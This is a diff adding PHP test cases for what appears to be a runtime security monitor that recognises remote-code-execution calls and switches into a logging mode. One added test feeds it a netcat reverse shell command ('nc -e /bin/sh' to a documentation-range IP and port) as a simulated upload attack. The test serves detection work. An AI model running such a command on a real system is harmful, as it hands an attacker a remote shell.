@@ -125,6 +125,19 @@ $v = $o->call('fsockopen', ['www.example.com', '80'], log: true);
 T::same([true, 2, 'Log recognizer', 0, 0], [$v->matched, $v->recognizer, $v->recognizerName, $v->ruleId, $v->action],
     'log recognizer');
 
+// An RCE pattern marked "log" switches the logger mode on: the rule that
+// matches is then reported by the internal recognizer, and no action
+// follows. The mode lasts until the next request starts.
+$o->requestStart($uploaded);
+$v = $o->call('system', ['nc -e /bin/sh 203.0.113.9 4444']);
+T::same([1007, 5, 'Internal recognizer', 0, 'E|'], [$v->ruleId, $v->recognizer, $v->recognizerName, $v->action,
+    $o->history()], 'netcat shell from an uploaded script');
+$v = $o->call('system', ['id']);
+T::same([1007, 5], [$v->ruleId, $v->recognizer], 'the next call of the same request');
+$o->requestStart($uploaded);
+$v = $o->call('system', ['id']);
+T::same([1007, 4, 1], [$v->ruleId, $v->recognizer, $v->action], 'the first call of the next request');
+
 // Request start: the file marks of the malware directory.
 $o->setMalwareDirectory($marks);
 foreach ([
